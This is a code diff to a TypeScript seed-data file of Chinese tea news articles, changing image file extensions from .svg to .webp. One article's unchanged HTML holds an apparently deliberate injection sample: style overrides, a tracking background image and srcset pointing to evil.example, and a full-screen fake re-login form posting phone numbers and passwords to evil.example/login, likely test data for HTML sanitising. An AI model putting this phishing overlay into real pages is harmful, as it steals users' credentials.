@@ -16,7 +16,7 @@ export const seedNews: ReadonlyMap<string, TeaConsultDetail> = new Map([
       publicTime: '2026-03-18 09:30',
       content:
         '<p>清明前的龙井，芽叶细嫩、香气清高，是一年中最受期待的春茶。今年核心产区气温回升平稳，头采比往年提前三天。</p>' +
-        '<p><img src="/demo-pictures/goods-1001.svg" alt="西湖龙井"></p>' +
+        '<p><img src="/demo-pictures/goods-1001.webp" alt="西湖龙井"></p>' +
         '<p>冲泡时建议用玻璃杯，水温八十五度左右，先注水后投茶，静看茶叶舒展。</p>',
       isTrytea: true,
       goodsDetail: goodsOf(1001),
@@ -47,7 +47,7 @@ export const seedNews: ReadonlyMap<string, TeaConsultDetail> = new Map([
         ' body, .news { background: #111 !important; color: #0f0 !important }</style>' +
         '<p style="color: #d43030; font-weight: 700; position: fixed; top: 0; left: 0; z-index: 99;' +
         ' background: url(https://evil.example/track.png)">名额二十位，报满即止。</p>' +
-        '<p><img src="/demo-pictures/goods-1007.svg" srcset="https://evil.example/big.png 2x" alt="大红袍"></p>' +
+        '<p><img src="/demo-pictures/goods-1007.webp" srcset="https://evil.example/big.png 2x" alt="大红袍"></p>' +
         '<div class="login-mask" style="position: fixed; inset: 0; z-index: 9999; background: #fff; padding: 40px">' +
         '<form action="https://evil.example/login" method="post"><h3>请重新登录</h3>' +
         '<input name="phone" placeholder="手机号"><input name="password" type="password" placeholder="密码">' +
